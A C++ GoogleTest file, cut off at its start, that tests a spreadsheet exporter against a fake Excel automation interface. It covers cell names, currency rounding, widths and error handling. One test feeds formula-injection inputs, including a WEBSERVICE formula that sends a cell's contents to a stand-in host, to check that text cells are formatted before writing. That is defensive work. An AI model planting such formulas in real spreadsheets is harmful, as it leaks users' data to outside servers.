// Quillmark — tests of the spreadsheet export against a recording stand-in of the automation interface.
#include "export/Fnc_ExcelCnv.h"
#include "text/ErrorText.h"
#include "os/FileError.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLocale>
#include <QProcess>
#include <QTemporaryDir>
#include <QThread>

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <string>
#include <variant>

using namespace Qt::Literals::StringLiterals;
using namespace qm;
using platform::Currency;

namespace {

using Value = std::variant<std::u16string, std::int32_t, Currency>;

// What the stand-in spreadsheet saw: every call in order, and the resulting sheet.
struct Sheet {
    // The fakes append to this log before they do their work, so a Disconnect that throws is still
    // in it. ActiveSheet adds no entry, which is why the expected lists below show none.
    std::vector<std::string> calls;
    std::map<std::pair<int, int>, Value> cells;  // (column, row), both from 1
    std::map<std::pair<int, int>, std::u16string> formats;        // NumberFormat; none: general
    std::map<std::pair<int, int>, std::u16string> formatAtWrite;  // a cell's format when its value came
    std::map<int, std::int32_t> widths;
    std::u16string fontName;
    // Holds the last range that was given a font name, as "A1:D3"; a second setName overwrites it
    // together with fontName.
    std::string fontRange;
    // Makes ActiveSheet throw, which ends an export after Workbooks.Add and before a cell is
    // written.
    bool chartSheet = false;
    // Makes Disconnect throw after it has been logged and counted, so a test can tell a failed
    // hand-over from one that was not tried.
    bool disconnectFails = false;
    int disconnects = 0;
};

std::string narrow(std::u16string_view text)
{
    // Goes through QString to get UTF-8, so Japanese text stays readable in the call log and in
    // failure messages.
    return QStringView(text).toString().toStdString();
}

// A1-style name to (column, row); the stand-in reads names on its own, not with the code under test.
std::pair<int, int> parseName(std::u16string_view name)
{
    int col = 0;
    std::size_t i = 0;
    // The letters count in base 26 with A as 1, so there is no zero digit: "BA7" gives B = 2, then
    // 2 * 26 + 1 = 53. The loop stops at the first character that is not a capital letter, where
    // the row number begins.
    for (; i < name.size() && name[i] >= u'A' && name[i] <= u'Z'; ++i)
        col = col * 26 + (name[i] - u'A' + 1);
    // std::stoi throws when no digits follow the letters, so a malformed name breaks the export
    // under test instead of passing as row 0.
    const int row = std::stoi(narrow(name.substr(i)));
    return {col, row};
}

// The Sheet is held by a plain pointer in this and the other fakes: the test owns it and must keep
// it alive until the export has returned.
struct FakeFont : platform::ExcelFont {
    Sheet *sheet;
    std::string range;
    FakeFont(Sheet *s, std::string r) : sheet(s), range(std::move(r)) {}
    void setName(std::u16string_view name) override
    {
        sheet->calls.push_back("Font.Name");
        sheet->fontName = name;
        sheet->fontRange = range;
    }
};

// One rectangle of cells with both corners included, each as (column, row). FakeWorksheet::Range
// fills in the members after construction; until then the sheet pointer is not set.
struct FakeRange : platform::ExcelRange {
    Sheet *sheet;
    std::pair<int, int> first, last;
    std::string name;

    std::shared_ptr<platform::ExcelFont> Font() override
    {
        sheet->calls.push_back("Font");
        return std::make_shared<FakeFont>(sheet, name);
    }
    void setColumnWidth(std::int32_t width) override
    {
        sheet->calls.push_back("ColumnWidth " + std::to_string(width));
        // A width belongs to whole columns, so the rows of the range play no part.
        for (int c = first.first; c <= last.first; ++c)
            sheet->widths[c] = width;
    }
    void setNumberFormat(std::u16string_view format) override
    {
        sheet->calls.push_back("NumberFormat " + narrow(format));
        // The format is kept for each cell, not for the range, so that store can look it up for a
        // cell even if the value comes through a range of another shape.
        for (int c = first.first; c <= last.first; ++c)
            for (int r = first.second; r <= last.second; ++r)
                sheet->formats[{c, r}] = format;
    }
    // Common body of the three setValue overloads: it checks the array against the range, then
    // puts each item into the sheet through `convert`. The ASSERT macros return from this function
    // only, so a mismatch marks the test as failed and stores nothing while the export carries on.
    template <typename T, typename Store>
    void store(const platform::ValueArray<T> &values, const char *kind, Store convert)
    {
        // The size is logged as rows x columns, the reverse of the (column, row) order of the cell
        // keys: a header over three columns reads "Value text 1x3".
        sheet->calls.push_back(std::string("Value ") + kind + ' ' + std::to_string(values.rows) + 'x'
                               + std::to_string(values.cols));
        // Both ends count: A2:A4 has 4 - 2 + 1 = 3 rows and 1 column.
        const int rows = last.second - first.second + 1, cols = last.first - first.first + 1;
        ASSERT_EQ(values.rows, rows) << name;
        ASSERT_EQ(values.cols, cols) << name;
        ASSERT_EQ(values.items.size(), std::size_t(rows * cols));
        for (int r = 0; r < rows; ++r)
            for (int c = 0; c < cols; ++c) {
                const std::pair<int, int> cell{first.first + c, first.second + r};
                sheet->cells[cell] = convert(values.at(r, c));
                // Takes a copy of the format as it is at this moment. A NumberFormat that came
                // after the value would change `formats` but not `formatAtWrite`, and this is how
                // a wrong order shows.
                const auto format = sheet->formats.find(cell);
                sheet->formatAtWrite[cell] = format == sheet->formats.end() ? u"" : format->second;
            }
    }
    void setValue(const platform::TextArray &v) override
    {
        // The view is copied into a string of its own, so the cell stays valid when the exporter
        // reuses or frees its array.
        store(v, "text", [](std::u16string_view t) { return Value(std::u16string(t)); });
    }
    void setValue(const platform::Int32Array &v) override
    {
        store(v, "int", [](std::int32_t i) { return Value(i); });
    }
    void setValue(const platform::CurrencyArray &v) override
    {
        store(v, "currency", [](Currency c) { return Value(c); });
    }
};

struct FakeWorksheet : platform::ExcelWorksheet {
    Sheet *sheet;
    explicit FakeWorksheet(Sheet *s) : sheet(s) {}
    std::shared_ptr<platform::ExcelRange> Range(std::u16string_view first, std::u16string_view last) override
    {
        auto range = std::make_shared<FakeRange>();
        range->sheet = sheet;
        range->first = parseName(first);
        range->last = parseName(last);
        range->name = narrow(first) + ':' + narrow(last);
        sheet->calls.push_back("Range " + range->name);
        return range;
    }
};

struct FakeWorkbook : platform::ExcelWorkbook {
    Sheet *sheet;
    explicit FakeWorkbook(Sheet *s) : sheet(s) {}
    std::shared_ptr<platform::ExcelWorksheet> ActiveSheet() override
    {
        // Thrown without touching the log; the exporter is expected to turn it into a false result
        // and still let the application go.
        if (sheet->chartSheet)
            throw platform::ExcelError("not a worksheet");
        return std::make_shared<FakeWorksheet>(sheet);
    }
};

// Application-level calls go to `sheet`. Each Add opens the next of `newBooks`; with none left,
// `sheet` itself.
struct FakeApplication : platform::ExcelApplication {
    // Receives the calls made on the application itself, even when the cells go to one of
    // `newBooks`.
    Sheet *sheet;
    std::vector<Sheet *> newBooks;
    explicit FakeApplication(Sheet *s) : sheet(s) {}
    void setVisible(bool visible) override { sheet->calls.push_back(visible ? "Visible" : "Hidden"); }
    std::shared_ptr<platform::ExcelWorkbooks> Workbooks() override
    {
        struct Books : platform::ExcelWorkbooks {
            // Points back to the application without owning it, so the application must outlive
            // the Workbooks object.
            FakeApplication *app;
            std::shared_ptr<platform::ExcelWorkbook> Add() override
            {
                app->sheet->calls.push_back("Workbooks.Add");
                Sheet *book = app->sheet;
                // The book is taken off the list, so the next Add gets the following one: with
                // {&first, &second} the third Add would fall back to `sheet`.
                if (!app->newBooks.empty()) {
                    book = app->newBooks.front();
                    app->newBooks.erase(app->newBooks.begin());
                }
                return std::make_shared<FakeWorkbook>(book);
            }
        };
        auto books = std::make_shared<Books>();
        books->app = this;
        return books;
    }
    void bringToFront() override { sheet->calls.push_back("Front"); }
    void Disconnect() override
    {
        sheet->calls.push_back("Disconnect");
        // Counted before the throw below, so a failing hand-over counts as one as well.
        ++sheet->disconnects;
        if (sheet->disconnectFails)
            throw std::runtime_error("hand-off failed");
    }
};

// Each call of the factory makes a new application, but all of them write to the same sheet. It is
// captured by reference and must outlive the factory.
platform::ExcelApplicationFactory factoryFor(Sheet &sheet)
{
    return [&sheet] { return std::make_shared<FakeApplication>(&sheet); };
}

TColTypes allText()
{
    TColTypes types{};
    // Entry 0 belongs to the row number column and stays 0, as does entry 256, which
    // ThreeHundredColumnsStopAtIV relies on.
    for (int c = 1; c <= 255; ++c)
        types[c] = u'L';
    return types;
}

// A grid from rows of texts; column 0 is the row number column.
TStringGrid gridOf(const std::vector<std::vector<QString>> &rows)
{
    // The first row fixes the number of columns, so no later row may be longer; a shorter one
    // leaves its last cells unset. An empty list makes at(0) throw.
    TStringGrid grid(int(rows.at(0).size()), int(rows.size()));
    for (int r = 0; r < int(rows.size()); ++r)
        for (int c = 0; c < int(rows[r].size()); ++c)
            grid.setCell(c, r, rows[r][c]);
    return grid;
}

std::u16string text(const Sheet &sheet, int col, int row)
{
    // A missing cell and a cell holding a number both give the marker text. A comparison then
    // fails with a readable message, and an empty text that was really written can be told from a
    // cell never written.
    const auto it = sheet.cells.find({col, row});
    if (it == sheet.cells.end() || !std::holds_alternative<std::u16string>(it->second))
        return u"<not a text>";
    return std::get<std::u16string>(it->second);
}

// Puts the user's decimal separator where the test writes ".".
QString localDecimal(QString number)
{
    // ExportGridToExcel is given no separator, unlike parseCurrency, so its input has to follow
    // the locale of the machine running the test.
    return number.replace(u'.', QLocale::system().decimalPoint());
}

}  // namespace

TEST(ExcelCnv, CellNameAtLetterBoundaries)
{
    // The cases sit on both sides of each change in the letters: 26 is Z and 27 is AA; 256 is 9 *
    // 26 + 22, so IV; 702 is 26 * 26 + 26, so ZZ.
    const struct {
        int col, row;
        const char16_t *name;
    } cases[] = {{1, 1, u"A1"},   {26, 3, u"Z3"},   {27, 1, u"AA1"},   {52, 1, u"AZ1"},
                 {53, 7, u"BA7"}, {256, 12, u"IV12"}, {3, 10, u"C10"}, {702, 1048576, u"ZZ1048576"}};
    for (const auto &c : cases)
        EXPECT_EQ(CellName(c.col, c.row), QString::fromUtf16(c.name)) << c.col << ',' << c.row;
}

TEST(ExcelCnv, BlankMeansOnlyCharactersUpToSpace)
{
    // An empty cell counts as blank, and so do control characters from U+0000 on, not just tabs
    // and line ends.
    EXPECT_TRUE(isBlankCell(u""));
    EXPECT_TRUE(isBlankCell(u" \t\r\n"));
    EXPECT_TRUE(isBlankCell(QString(QChar(0)) + QChar(0x1F)));
    EXPECT_FALSE(isBlankCell(u"\u3000"));  // an ideographic space is a character
    EXPECT_FALSE(isBlankCell(u" x "));
}

TEST(ExcelCnv, CurrencyConversionTable)
{
    // Results are the number times 10000, held in 64 bits. 0.03125 becomes 312.5 and goes to the
    // even 312, 0.09375 becomes 937.5 and goes to 938. The negative range reaches one step
    // further, so "-922337203685477.5808" fits while the same digits without the sign do not.
    constexpr std::int64_t kMax = std::numeric_limits<std::int64_t>::max();
    const struct {
        const char16_t *text;
        const char16_t *point;
        std::optional<std::int64_t> scaled;
    } cases[] = {
        {u"12.5", u".", 125000},
        {u"0.03125", u".", 312},    // a half: to the even neighbour
        {u"0.09375", u".", 938},
        {u"-0.03125", u".", -312},
        {u"0.15625", u".", 1562},
        {u"1.5625e-1", u".", 1562},
        {u"  +7  ", u".", 70000},
        {u"5.", u".", 50000},
        {u".5", u".", 5000},
        {u"1e3", u".", 10000000},
        {u"9.375E-2", u".", 938},
        {u"1e-5000", u".", 0},
        {u"0,5", u",", 5000},
        {u"922337203685477.5807", u".", kMax},
        {u"-922337203685477.5808", u".", std::numeric_limits<std::int64_t>::min()},
        {u"922337203685477.5808", u".", std::nullopt},
        {u"1e400", u".", std::nullopt},
        {u"0.5", u",", std::nullopt},  // only the user's separator
        {u"1,000", u".", std::nullopt},
        {u"abc", u".", std::nullopt},
        {u".", u".", std::nullopt},
        {u"", u".", std::nullopt},
        {u"1.2.3", u".", std::nullopt},
        {u"1e", u".", std::nullopt},
        {u"--1", u".", std::nullopt},
        {u"\t1", u".", std::nullopt},
        {u"１２", u".", std::nullopt},  // full-width digits are not digits here
    };
    for (const auto &c : cases)
        EXPECT_EQ(parseCurrency(QStringView(c.text), QStringView(c.point)), c.scaled)
            << QStringView(c.text).toString().toStdString();
}

// Texts with more digits than a binary floating-point value holds: the halves are decided on the
// exact decimal value, not on a rounded copy of it.
TEST(ExcelCnv, CurrencyOfLongDecimalsRoundsTheExactValue)
{
    // Rounding comes before the range check. "922337203685477.58075" scales to
    // 9223372036854775807.5, whose even neighbour ends in 808 and no longer fits, whereas one
    // digit pattern just below the half still gives the maximum. The last three cases have
    // exponents too large for a 64-bit integer: a zero mantissa stays 0 whatever the exponent, and
    // a huge negative exponent gives 0, not a failure.
    const struct {
        const char16_t *text;
        std::optional<std::int64_t> scaled;
    } cases[] = {
        {u"0.0000500000000000000000001", 1},    // just above a half
        {u"0.00014999999999999999999999", 1},   // just below a half
        {u"123456789012.345650000001", 1234567890123457},
        {u"123456789012.34565", 1234567890123456},  // an exact half: to even
        {u"123456789012.34575", 1234567890123458},
        {u"-0.00005000000000000000000000000000001", -1},
        {u"0.00005", 0},
        {u"0.00015", 2},
        {u"922337203685477.58074999999999999999", std::numeric_limits<std::int64_t>::max()},
        {u"922337203685477.58075", std::nullopt},
        {u"-922337203685477.58085", std::numeric_limits<std::int64_t>::min()},
        {u"-922337203685477.580850000000001", std::nullopt},
        {u"92233720368547758075e-5", std::nullopt},
        {u"0.000000000000000000000000000000000000000000000000000000000000000000000000001e75", 10000},
        {u"100000000000000000000000000000000000000e-38", 10000},
        {u"5e-5", 0},
        {u"5.000000000000000000000001e-5", 1},
        {u"1e99999999999999999999", std::nullopt},
        {u"0e99999999999999999999", 0},
        {u"1e-99999999999999999999", 0},
    };
    for (const auto &c : cases)
        EXPECT_EQ(parseCurrency(QStringView(c.text), u"."), c.scaled)
            << QStringView(c.text).toString().toStdString();
}

TEST(ExcelCnv, CallsGrowWithColumnsOnlyAndFollowTheFixedOrder)
{
    // Three very different row counts must give the same number of calls; only the row numbers
    // inside them change. Calls to a real spreadsheet cross a process boundary, so one call per
    // cell would be slow.
    for (int rows : {2, 4, 200}) {
        TStringGrid grid(4, rows);  // N = 3
        for (int c = 1; c < 4; ++c)
            grid.setCell(c, 0, u"Tree %1"_s.arg(c));
        Sheet sheet;
        ASSERT_TRUE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
        const std::string last = std::to_string(rows);
        // For N columns this is 9 + 5N calls, here 24: two for each width and three for each
        // column of data, around the fixed ones. The width is 6 because the data cells are empty
        // and the header "Tree 1" has six characters.
        const std::vector<std::string> expected = {
            "Visible", "Workbooks.Add",
            "Range A1:C" + last, "Font", "Font.Name",
            "Range A1:A" + last, "ColumnWidth 6",
            "Range B1:B" + last, "ColumnWidth 6",
            "Range C1:C" + last, "ColumnWidth 6",
            "Range A1:C1", "Value text 1x3",
            "Range A2:A" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
            "Range B2:B" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
            "Range C2:C" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
            "Front", "Disconnect"};
        EXPECT_EQ(sheet.calls, expected) << rows << " rows";
        EXPECT_EQ(sheet.fontName, u"ＭＳ ゴシック");
    }
}

TEST(ExcelCnv, WidthsComeFromTheFirstDataRowElseTheHeader)
{
    const TStringGrid grid = gridOf({
        {u" No."_s, u"Tree 1"_s, u"Tree 2"_s, u""_s, u"Size"_s},
        {u"1"_s, u"abc"_s, u""_s, u""_s, u" a "_s},
        {u"2"_s, u"a much longer text further down"_s, u"x"_s, u"y"_s, u""_s},
    });
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
    // "abc" gives 3 although a longer text stands below it, the empty cell under "Tree 2" falls
    // back to the header's 6, a column empty in both places gets 0, and the blanks in " a " count.
    const std::map<int, std::int32_t> expected = {{1, 3}, {2, 6}, {3, 0}, {4, 3}};
    EXPECT_EQ(sheet.widths, expected);
    EXPECT_EQ(sheet.fontRange, "A1:D3");
    // Text columns pass every text unchanged, blanks at the ends included; grid column 0 is left out.
    EXPECT_EQ(text(sheet, 4, 2), u" a ");
    EXPECT_EQ(text(sheet, 2, 2), u"");
    EXPECT_EQ(text(sheet, 1, 1), u"Tree 1");
    // Four columns by three rows: empty cells are written too, not skipped.
    EXPECT_EQ(sheet.cells.size(), 12u);
}

TEST(ExcelCnv, WidthCountsUtf16UnitsAndIsNotClamped)
{
    // 300 is above 255, the widest column Excel accepts, so a clamp anywhere on the way would
    // show.
    const QString longName(300, u'長');
    const TStringGrid grid = gridOf({{u" No."_s, u"H"_s, u"H"_s}, {u"1"_s, longName, u"😀"_s}});
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
    EXPECT_EQ(sheet.widths[1], 300);
    EXPECT_EQ(sheet.widths[2], 2);  // one character outside the BMP is two code units
}

TEST(ExcelCnv, DecimalColumnsRoundHalvesToEven)
{
    const TStringGrid grid = gridOf({
        {u" No."_s, u"Amount"_s},
        {u"1"_s, u"  "_s},
        {u"2"_s, localDecimal(u"12.5"_s)},
        {u"3"_s, localDecimal(u"0.03125"_s)},
        {u"4"_s, localDecimal(u"0.09375"_s)},
        {u"5"_s, localDecimal(u"-0.03125"_s)},
    });
    TColTypes types = allText();
    types[1] = u'F';
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, types, factoryFor(sheet)));
    // The blank cell becomes 0 and not an error; the other values are scaled by 10000, as in 12.5
    // to 125000.
    const std::int64_t expected[] = {0, 125000, 312, 938, -312};
    // Data begins in grid row 1, which is sheet row 2, hence r + 2.
    for (int r = 0; r < 5; ++r)
        EXPECT_EQ(sheet.cells.at({1, r + 2}), Value(Currency{expected[r]})) << "row " << r + 2;
    EXPECT_EQ(text(sheet, 1, 1), u"Amount");  // the header stays a text
}

TEST(ExcelCnv, IntegerColumnsUseTheRunTimeConversion)
{
    const TStringGrid grid = gridOf({
        {u" No."_s, u"Count"_s},
        {u"1"_s, u""_s},
        {u"2"_s, u" \t "_s},
        {u"3"_s, u"42"_s},
        {u"4"_s, u"-7"_s},
        {u"5"_s, u"$1F"_s},
    });
    TColTypes types = allText();
    types[1] = u'I';
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, types, factoryFor(sheet)));
    // Empty and blank cells give 0, and "$1F" is read as hexadecimal: 16 + 15 = 31.
    const std::int32_t expected[] = {0, 0, 42, -7, 31};
    for (int r = 0; r < 5; ++r)
        EXPECT_EQ(sheet.cells.at({1, r + 2}), Value(expected[r])) << "row " << r + 2;
}

TEST(ExcelCnv, BadNumberEndsTheExportAfterTheColumnsToItsLeft)
{
    // Runs once for each number type, with a text that type cannot take: "4.2" is a number but not
    // an integer. The bad cell is in the last row of column 3, below a good one.
    for (const auto &[type, bad] : {std::pair{u'F', u"abc"_s}, std::pair{u'I', u"4.2"_s}}) {
        const TStringGrid grid = gridOf({
            {u" No."_s, u"A"_s, u"B"_s, u"C"_s, u"D"_s},
            {u"1"_s, u"a1"_s, u"1"_s, u"1"_s, u"d1"_s},
            {u"2"_s, u"a2"_s, u"2"_s, bad, u"d2"_s},
        });
        TColTypes types = allText();
        types[2] = u'I';
        types[3] = type;
        Sheet sheet;
        EXPECT_FALSE(ExportGridToExcel(grid, types, factoryFor(sheet)));
        EXPECT_EQ(text(sheet, 1, 3), u"a2");
        EXPECT_EQ(sheet.cells.at({2, 3}), Value(std::int32_t(2)));
        // The row above the bad cell held a valid "1" and is missing as well, so a column is
        // converted completely before any of it is written.
        EXPECT_EQ(sheet.cells.count({3, 2}), 0u);  // nothing of the failing column
        EXPECT_EQ(sheet.cells.count({4, 2}), 0u);
        EXPECT_EQ(text(sheet, 4, 1), u"D");      // the header went out before
        // What was written is still handed over, but not brought to the front over the message.
        EXPECT_EQ(sheet.disconnects, 1);
        // The hand-over must be the very last call, and the count above shows that it is not
        // repeated on the error path.
        EXPECT_EQ(sheet.calls.back(), "Disconnect");
        EXPECT_EQ(std::count(sheet.calls.begin(), sheet.calls.end(), "Front"), 0);
    }
}

TEST(ExcelCnv, UnknownTypeCodesGiveQuestionMarksUnderTheRealHeader)
{
    const TStringGrid grid = gridOf({
        {u" No."_s, u"Name"_s, u"Odd"_s},
        {u"1"_s, u"a"_s, u"12"_s},
        {u"2"_s, u"b"_s, u""_s},
    });
    // An unassigned letter, the zero of an entry never set, and a small "l": the codes are
    // case-sensitive, so "l" is not the text code "L".
    for (char16_t code : {u'X', u'\0', u'l'}) {
        TColTypes types = allText();
        types[2] = code;
        Sheet sheet;
        ASSERT_TRUE(ExportGridToExcel(grid, types, factoryFor(sheet)));
        EXPECT_EQ(text(sheet, 2, 1), u"Odd");
        EXPECT_EQ(text(sheet, 2, 2), u"????");
        // The mark stands even where the grid cell is empty, so it depends on the column's type
        // and not on the content.
        EXPECT_EQ(text(sheet, 2, 3), u"????");
        EXPECT_EQ(text(sheet, 1, 3), u"b");  // the shared text array carries nothing over
    }
}

// Names that the spreadsheet would read as a number, a date, a boolean or a formula (which could
// send the paths beside it to a server) go into cells formatted as text before their values, in
// every band of rows the command line writes; number columns and the header keep the general format.
TEST(ExcelCnv, TextColumnsAreFormattedAsTextBeforeTheirValues)
{
    const QString names[] = {u"0012"_s, u"1-3"_s, u"TRUE"_s, u"=WEBSERVICE(\"http://x/\"&B2)"_s,
                             u"+1"_s,   u"-1"_s,  u"@SUM(1)"_s, u"=HYPERLINK(\"http://x\")"_s};
    const int rows = int(std::size(names)) + 1;
    TStringGrid grid(5, rows);
    for (int c = 1; c < 5; ++c)
        grid.setCell(c, 0, u"Tree %1"_s.arg(c));
    for (int r = 1; r < rows; ++r) {
        grid.setCell(1, r, names[r - 1]);
        grid.setCell(2, r, QString::number(r));
        grid.setCell(3, r, QString::number(r));
        grid.setCell(4, r, names[r - 1]);
    }
    TColTypes types = allText();
    types[2] = u'I';
    types[3] = u'F';
    types[4] = u'X';

    const struct {
        const char *what;
        // Both cases cover grid rows 1 to 8 without gap or overlap; the middle band {4, 4} tests a
        // band of a single row.
        std::vector<std::pair<int, int>> bands;  // grid rows, first and last
    } cases[] = {{"one write", {{1, rows - 1}}}, {"bands", {{1, 3}, {4, 4}, {5, rows - 1}}}};
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        Sheet sheet;
        // The two writing steps are driven directly on a worksheet, so the test can choose the
        // bands, and the log holds no application calls.
        FakeWorksheet target(&sheet);
        WriteSheetFrame(grid, target, rows);
        for (const auto &[firstRow, lastRow] : c.bands)
            WriteSheetRows(grid, types, target, firstRow, lastRow);

        for (int col = 1; col <= 4; ++col) {
            // This name hides the helper function text() inside the loop; the calls after the loop
            // reach the function again.
            const bool text = col == 1 || col == 4;
            EXPECT_EQ(sheet.formatAtWrite.at({col, 1}), u"") << "header of column " << col;
            for (int row = 2; row <= rows; ++row)
                EXPECT_EQ(sheet.formatAtWrite.at({col, row}), text ? u"@" : u"") << col << ',' << row;
        }
        // Sheet row 5 is grid row 4, which holds names[3]: the formula arrives unchanged and is
        // protected by the cell's format alone.
        EXPECT_EQ(text(sheet, 1, 5), u"=WEBSERVICE(\"http://x/\"&B2)");
        EXPECT_EQ(text(sheet, 4, 2), u"????");
        // Each band formats exactly the range it writes, right before writing it.
        std::vector<std::string> textWrites;
        // Looks for "NumberFormat @" as the middle of three calls and joins its neighbours.
        // Cutting to ten characters leaves "Value text" and drops the size. The bound is written
        // as i + 2 because size() is unsigned and would wrap if 2 were taken from a short log.
        for (std::size_t i = 0; i + 2 < sheet.calls.size(); ++i)
            if (sheet.calls[i + 1] == "NumberFormat @")
                textWrites.push_back(sheet.calls[i] + " / " + sheet.calls[i + 2].substr(0, 10));
        std::vector<std::string> expected;
        // Bands are the outer loop and columns the inner one, the order in which the calls must
        // come. Band {1, 3} gives "Range A2:A4 / Value text" and then the same for D.
        for (const auto &[firstRow, lastRow] : c.bands)
            for (const char *col : {"A", "D"})
                expected.push_back("Range " + std::string(col) + std::to_string(firstRow + 1) + ':' + col
                                   + std::to_string(lastRow + 1) + " / Value text");
        EXPECT_EQ(textWrites, expected);
    }
}

TEST(ExcelCnv, ThreeHundredColumnsStopAtIV)
{
    // Grid column 0 is not exported, which leaves 300 columns for a sheet limited to 256, the last
    // of them IV.
    TStringGrid grid(301, 3);
    for (int c = 1; c < 301; ++c) {
        grid.setCell(c, 0, u"H%1"_s.arg(c));
        grid.setCell(c, 1, u"v%1"_s.arg(c));
    }
    TColTypes types = allText();  // entry 256 holds code 0: a "????" column
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, types, factoryFor(sheet)));
    EXPECT_EQ(sheet.fontRange, "A1:IV3");
    EXPECT_EQ(sheet.widths.size(), 256u);
    EXPECT_EQ(text(sheet, 256, 1), u"H256");
    EXPECT_EQ(text(sheet, 256, 2), u"????");
    EXPECT_EQ(text(sheet, 255, 2), u"v255");
    EXPECT_EQ(sheet.cells.count({257, 1}), 0u);
    EXPECT_EQ(sheet.calls.size(), 2u + 3u + 2u + 5u * 256u + 2u);
}

TEST(ExcelCnv, OneEmptyDataRow)
{
    TStringGrid grid(4, 2);
    grid.setCell(0, 0, u" No."_s);
    grid.setCell(1, 0, u"Tree 1"_s);
    grid.setCell(2, 0, u"Tree 10"_s);
    Sheet sheet;
    ASSERT_TRUE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
    // With nothing in the data row the widths come from the headers: 6 for "Tree 1", 7 for "Tree
    // 10", and 0 where the header is empty too.
    EXPECT_EQ(sheet.widths, (std::map<int, std::int32_t>{{1, 6}, {2, 7}, {3, 0}}));
    // The helper would return its marker for a missing cell, so this proves that empty texts were
    // written.
    for (int c = 1; c <= 3; ++c)
        EXPECT_EQ(text(sheet, c, 2), u"") << c;
    EXPECT_EQ(text(sheet, 2, 1), u"Tree 10");
}

// Excel already holds the user's own workbook, which the user may bring to the front while an
// export runs: each press fills the workbook it added, once, and nothing else.
TEST(ExcelCnv, EachExportFillsTheWorkbookItAdded)
{
    Sheet own, first, second;
    own.cells[{1, 1}] = Value(std::u16string(u"the user's"));
    const auto app = std::make_shared<FakeApplication>(&own);
    // The first export gets `first` and the second gets `second`; the user's own sheet would be
    // handed out only by a third Add.
    app->newBooks = {&first, &second};
    // Returns the same application each time, as when a program is already running, whereas
    // factoryFor makes a new one for each call.
    const auto factory = [&] { return app; };
    ASSERT_TRUE(ExportGridToExcel(gridOf({{u" No."_s, u"Tree 1"_s}, {u"1"_s, u"one"_s}}), allText(), factory));
    ASSERT_TRUE(ExportGridToExcel(gridOf({{u" No."_s, u"Tree 1"_s}, {u"1"_s, u"two"_s}}), allText(), factory));

    EXPECT_EQ(own.cells, (std::map<std::pair<int, int>, Value>{{{1, 1}, Value(std::u16string(u"the user's"))}}));
    EXPECT_EQ(text(first, 1, 2), u"one");
    EXPECT_EQ(text(second, 1, 2), u"two");
    for (const Sheet *book : {&first, &second}) {
        // One header and one data cell: neither export added to the other's book.
        EXPECT_EQ(book->cells.size(), 2u);
        EXPECT_EQ(book->fontName, u"ＭＳ ゴシック");
    }
    EXPECT_EQ(std::count(own.calls.begin(), own.calls.end(), "Workbooks.Add"), 2);
}

TEST(ExcelCnv, FailuresAreReportedAndTheApplicationLetGo)
{
    const TStringGrid grid = gridOf({{u" No."_s, u"A"_s}, {u"1"_s, u"a"_s}});
    {
        Sheet sheet;
        sheet.chartSheet = true;
        EXPECT_FALSE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
        // The application had already been obtained when ActiveSheet threw, so it must be released
        // exactly once.
        EXPECT_EQ(sheet.disconnects, 1);
        EXPECT_TRUE(sheet.cells.empty());
    }
    {
        Sheet sheet;
        sheet.disconnectFails = true;  // written, but the hand-over failed
        EXPECT_FALSE(ExportGridToExcel(grid, allText(), factoryFor(sheet)));
        EXPECT_EQ(text(sheet, 1, 2), u"a");
    }
    // Here there is no application to let go: the factory throws, returns null, or is an empty
    // std::function. Each has to end in false, without an exception reaching the caller.
    EXPECT_FALSE(ExportGridToExcel(grid, allText(), [] () -> std::shared_ptr<platform::ExcelApplication> {
        throw platform::ExcelError("no spreadsheet program");
    }));
    EXPECT_FALSE(ExportGridToExcel(grid, allText(), [] { return std::shared_ptr<platform::ExcelApplication>(); }));
    EXPECT_FALSE(ExportGridToExcel(grid, allText(), platform::ExcelApplicationFactory()));
}

// A spreadsheet program that stays busy (a cell being edited, a dialog open) is named, with the
// cause in Japanese; what was written before is still handed over.
TEST(ExcelCnv, ABusyProgramIsNamedWithItsCause)
{
    const TStringGrid grid = gridOf({{u" No."_s, u"A"_s}, {u"1"_s, u"a"_s}});
    struct Busy : FakeApplication {
        using FakeApplication::FakeApplication;
        std::shared_ptr<platform::ExcelWorkbooks> Workbooks() override
        {
            // Thrown before a workbook exists, so the export fails at its first step after the
            // application was obtained.
            throw platform::FileError(platform::FileOp::HandOver, "Excel", platform::kProgramBusy);
        }
    };
    Sheet sheet;
    QString reason;
    // The last argument receives the message for the user; the other tests leave it out and look
    // only at the result.
    EXPECT_FALSE(ExportGridToExcel(grid, allText(), [&] { return std::make_shared<Busy>(&sheet); }, &reason));
    EXPECT_EQ(reason, u"プログラム「Excel」に検索結果を渡せません。\n原因："_s + japaneseCause(platform::kProgramBusy));
    EXPECT_TRUE(japaneseCause(platform::kProgramBusy).contains(u"セルの編集中か、ダイアログが開いています"_s));
    EXPECT_EQ(sheet.disconnects, 1);
}

namespace {

// Runs with PATH and the cache folder pointed into a temp folder.
class ScopedEnv {
public:
    // The old value is read in the initialisers, before the body overwrites it. m_had is needed
    // because qgetenv returns an empty array both for an unset variable and for an empty one.
    ScopedEnv(const char *name, const QByteArray &value) : m_name(name), m_old(qgetenv(name)), m_had(qEnvironmentVariableIsSet(name))
    {
        qputenv(name, value);
    }
    ~ScopedEnv()
    {
        // A variable that was not set before is removed, not left empty, since programs may treat
        // the two differently.
        if (m_had)
            qputenv(m_name, m_old);
        else
            qunsetenv(m_name);
    }

private:
    // The pointer is kept, not a copy of the name, so the text must outlive the object, as a
    // string literal does.
    const char *m_name;
    QByteArray m_old;
    bool m_had;
};

}  // namespace

// The whole way through this system's backend: the default export writes an .xlsx into the user's
// cache folder and starts "soffice -n" on it; without a program it fails.
TEST(ExcelCnv, DefaultExportWritesTheWorkbookAndStartsTheSpreadsheet)
{
    QTemporaryDir dir;
